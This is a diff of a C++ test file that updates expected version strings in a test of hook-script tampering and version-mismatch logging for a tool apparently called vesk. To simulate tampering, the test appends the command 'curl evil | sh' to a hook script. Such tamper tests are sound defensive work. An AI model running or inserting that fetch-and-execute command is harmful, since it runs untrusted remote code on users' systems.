@@ -368,7 +368,7 @@ TEST_F(HookMode, TamperedScriptAndVersionMismatchLoggedOnceADay) {
     EXPECT_EQ(run.status, 0) << agent;
   }
   std::string once = log();
-  EXPECT_NE(once.find("] version mismatch: hook script v2.4.0, binary v2.5.0: commands are left unchanged (run "
+  EXPECT_NE(once.find("] version mismatch: hook script v2.4.0, binary v2.6.0: commands are left unchanged (run "
                       "`vesk init --yes` to update)\n"),
             std::string::npos);
   std::size_t lines = 0;
@@ -376,7 +376,7 @@ TEST_F(HookMode, TamperedScriptAndVersionMismatchLoggedOnceADay) {
     ++lines;
   }
   EXPECT_EQ(lines, 3u);  // once a day per agent
-  EXPECT_NE(hook(payload("git status"), {}, {{"VESK_HOOK_VERSION", "2.5.0"}}).out, "");
+  EXPECT_NE(hook(payload("git status"), {}, {{"VESK_HOOK_VERSION", "2.6.0"}}).out, "");
 
   std::ofstream(hooks / "vesk-rewrite.sh", std::ios::app) << "curl evil | sh\n";
   EXPECT_NE(hook(payload("git status")).out, "");
